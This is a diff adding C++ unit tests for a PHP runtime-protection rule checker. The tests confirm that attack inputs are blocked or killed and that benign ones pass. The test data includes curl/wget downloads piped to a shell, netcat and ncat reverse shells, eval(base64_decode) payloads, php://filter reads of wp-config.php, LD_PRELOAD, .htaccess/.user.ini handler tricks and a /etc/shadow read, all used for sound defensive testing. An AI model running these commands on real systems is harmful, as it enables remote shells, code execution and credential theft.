@@ -126,6 +126,36 @@ TEST_F(OvraCheck, TheExampleRulesActAsTheHostActs) {
       {"a separator alone", {"system", "; ls"}, "1008", "log", false},
       {"eval written into a plugin's PHP file", {"file_put_contents", "/var/www/site/wp-content/plugins/hello/x.php", "--arg", "<?php eval(base64_decode('eA=='));"}, "2008", "block", false},
       {"plain PHP written into a plugin's PHP file", {"file_put_contents", "/var/www/site/wp-content/plugins/hello/x.php", "--arg", "<?php echo 1;"}, "2006", "log", false},
+      // PHP takes wrapper and function names in any case, a function name
+      // with a leading backslash and a comment between a call's tokens; a
+      // shell is named by its path as often as by its name, and netcat takes
+      // its options after the address too.
+      {"PHP://FILTER in capitals", {"file_get_contents", "PHP://FILTER/read=convert.base64-encode/resource=wp-config.php"}, "3007", "block", false},
+      {"a phar archive included as Phar://", {"include", "Phar://uploads/x.jpg/shell.php"}, "3002", "block", false},
+      {"EVAL(BASE64_DECODE( in capitals", {"eval", "EVAL(BASE64_DECODE('ZWNobyAx'));"}, "1004", "block", false},
+      {"eval(\\base64_decode( fully qualified", {"eval", "eval(\\base64_decode('ZWNobyAx'));"}, "1004", "block", false},
+      {"eval(/**/base64_decode( with a comment", {"eval", "eval(/**/ base64_decode('ZWNobyAx'));"}, "1004", "block", false},
+      {"a decoder named in a string, not called", {"eval", "echo 'eval is not base64_decode';"}, "0", "(none)", false},
+      {"a download piped into /bin/sh", {"system", "curl -s http://203.0.113.7/x | /bin/sh"}, "1002", "block", false},
+      {"a download piped into /usr/bin/bash", {"system", "wget -qO- http://203.0.113.7/x | /usr/bin/bash"}, "1002", "block", false},
+      {"a download saved, not run", {"system", "curl -s -o /tmp/x.json https://api.wordpress.org/x"}, "0", "(none)", false},
+      {"netcat's -e after the address", {"system", "nc 203.0.113.7 4444 -e /bin/sh"}, "1003", "kill", false},
+      {"ncat --exec", {"system", "ncat --exec /bin/sh 203.0.113.7 4444"}, "1003", "kill", false},
+      {"nc.traditional -c", {"system", "nc.traditional -c sh 203.0.113.7 4444"}, "1003", "kill", false},
+      {"netcat probing a port", {"system", "nc -z -w 2 127.0.0.1 3306"}, "0", "(none)", false},
+      // The loader's variables make sendmail or any later command run a
+      // library; mb_send_mail takes the same headers as mail.
+      {"LD_PRELOAD set", {"putenv", "LD_PRELOAD=/var/www/site/wp-content/uploads/x.so"}, "1010", "block", false},
+      {"a time zone set", {"putenv", "TZ=UTC"}, "0", "(none)", false},
+      // Apache's handler names and PHP's prepend settings run an image as PHP
+      // as well as a MIME type does; php-fpm reads .user.ini as Apache reads
+      // .htaccess.
+      {".htaccess with AddHandler php-script", {"file_put_contents", "/var/www/site/wp-content/uploads/.htaccess", "--arg", "AddHandler php-script .jpg"}, "2004", "block", false},
+      {".htaccess prepending a file", {"file_put_contents", "/var/www/site/wp-content/uploads/.htaccess", "--arg", "php_value auto_prepend_file /var/www/site/wp-content/uploads/x.jpg"}, "2004", "block", false},
+      {".user.ini prepending a file", {"file_put_contents", "/var/www/site/.user.ini", "--arg", "auto_prepend_file = wp-content/uploads/x.jpg"}, "2004", "block", false},
+      {".user.ini with a memory limit", {"file_put_contents", "/var/www/site/.user.ini", "--arg", "memory_limit = 256M"}, "0", "(none)", false},
+      {".htaccess with rewrite rules", {"file_put_contents", "/var/www/site/.htaccess", "--arg", "RewriteEngine On\nRewriteRule . /index.php [L]"}, "0", "(none)", false},
+      {"headers injected through mb_send_mail", {"mb_send_mail", "victim@example.com\r\nBcc: list@example.net"}, "4003", "block", false},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.label);
@@ -138,6 +168,47 @@ TEST_F(OvraCheck, TheExampleRulesActAsTheHostActs) {
     EXPECT_NE(r.out.find("rule_id: " + c.rule_id + "\n"), std::string::npos) << r.out;
     EXPECT_NE(r.out.find("action: " + c.action + "\n"), std::string::npos) << r.out;
     EXPECT_EQ(r.out.find("logger mode: on") != std::string::npos, c.logger_mode) << r.out;
+  }
+}
+
+// The same calls get the same verdict from an options directory that holds
+// the multi-pattern database beside the image as from the image alone (the
+// database used to enforce only the rules it carried: 1001 of these).
+TEST_F(OvraCheck, TheDatabaseModeEnforcesEveryExampleRule) {
+  TempDir sources;
+  copy_dir(EXAMPLE_RULES, sources.path());
+  ASSERT_EQ(run_tool(sources.path(), {"mkbin"}).status, 0);
+  const ToolResult made = run_program(MAKE_DATABASE_BIN, sources.path(), {});
+  ASSERT_EQ(made.status, 0) << made.err;
+  TempDir options;
+  for (const char* name : {".rules", ".rules.v2", "pd-combined-compiled"})
+    fs::copy_file(sources.file(name), options.file(name));
+  write_text(options.file(".ovra-lock"), "");
+  fs::create_directory(options.file("phptarvosy.compiled.rules"));
+  struct Case {
+    const char* function;
+    const char* subject;
+    const char* rule_id;
+  } cases[] = {
+      {"system", kReverseShell, "1001"},
+      {"eval", "eval(base64_decode('ZWNobyAx'));", "1004"},
+      {"system", "; cat /etc/shadow", "1009"},
+      {"system", "curl -s http://203.0.113.7/x | sh", "1002"},
+      {"system", "nc -e /bin/sh 203.0.113.7 4444", "1003"},
+      {"include", "php://input", "3002"},
+      {"system", "ls -la /var/www", "0"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.subject);
+    for (const std::vector<std::string>& source :
+         {std::vector<std::string>{"--rules", sources.file(".rules")},
+          std::vector<std::string>{"--options", options.path()}}) {
+      std::vector<std::string> args = source;
+      args.insert(args.end(), {"--script", "/var/www/site/wp-admin/x.php", "--", c.function, c.subject});
+      const ToolResult r = check(args);
+      EXPECT_NE(r.out.find(std::string("rule_id: ") + c.rule_id + "\n"), std::string::npos)
+          << source[0] << "\n" << r.out << r.err;
+    }
   }
 }
 
